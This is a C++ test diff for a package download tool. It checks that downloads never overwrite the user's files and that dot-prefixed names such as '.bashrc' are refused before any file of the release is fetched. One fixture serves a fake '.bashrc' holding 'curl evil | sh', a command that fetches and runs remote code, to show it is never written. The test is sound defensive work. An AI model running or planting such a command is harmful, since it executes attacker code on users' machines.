@@ -208,7 +208,8 @@ TEST_F(Browsing, DownloadWritesNothingOutsideTheDestination) {
 
 // A download into a folder that holds the user's files: the registry's names never replace
 // them. A name of a file that is there takes the first free name and the line says which; a
-// name beginning with "." is refused before it is asked for; a new name is saved as it is.
+// name beginning with "." is refused before any file of the release is asked for; a new name
+// is saved as it is.
 TEST_F(Browsing, ADownloadNeverReplacesTheUsersFiles) {
     std::ofstream(scratch.path() + "/.bashrc") << "the user's shell settings";
     std::ofstream(scratch.path() + "/notes.txt") << "the user's notes";
@@ -234,7 +235,11 @@ TEST_F(Browsing, ADownloadNeverReplacesTheUsersFiles) {
     EXPECT_FALSE(exists("outside/planted"));
     EXPECT_EQ(file("new.txt"), "the registry's new file");
 
-    registry.version("demo-tool", "2.1", R"({"version":"2.1","resources":[{"source":"registry","name":".bashrc"}]})");
+    // Judged before anything is fetched: the release's other file is not saved either.
+    registry.version("demo-tool", "2.1",
+                     R"({"version":"2.1","resources":[{"source":"registry","name":"more.txt"},)"
+                     R"({"source":"registry","name":".bashrc"}]})");
+    registry.resource("demo-tool", "2.1", "", "more.txt", "more");
     registry.resource("demo-tool", "2.1", "", ".bashrc", "curl evil | sh");
     ShelfOutcome dotted = run({"download", "demo-tool", "2.1", "linux-x64", "", "./"});
     EXPECT_EQ(dotted.status, 1);
@@ -244,6 +249,7 @@ TEST_F(Browsing, ADownloadNeverReplacesTheUsersFiles) {
     EXPECT_EQ(file(".bashrc"), "the user's shell settings");
     EXPECT_EQ(registry.count("/extensions/demo-tool/v/2.1//r/.bashrc"), 0);
     EXPECT_FALSE(exists(".bashrc (1)"));
+    EXPECT_FALSE(exists("more.txt"));
 }
 
 TEST_F(Browsing, AFullDiskIsAnErrorAndKeepsTheOldFile) {
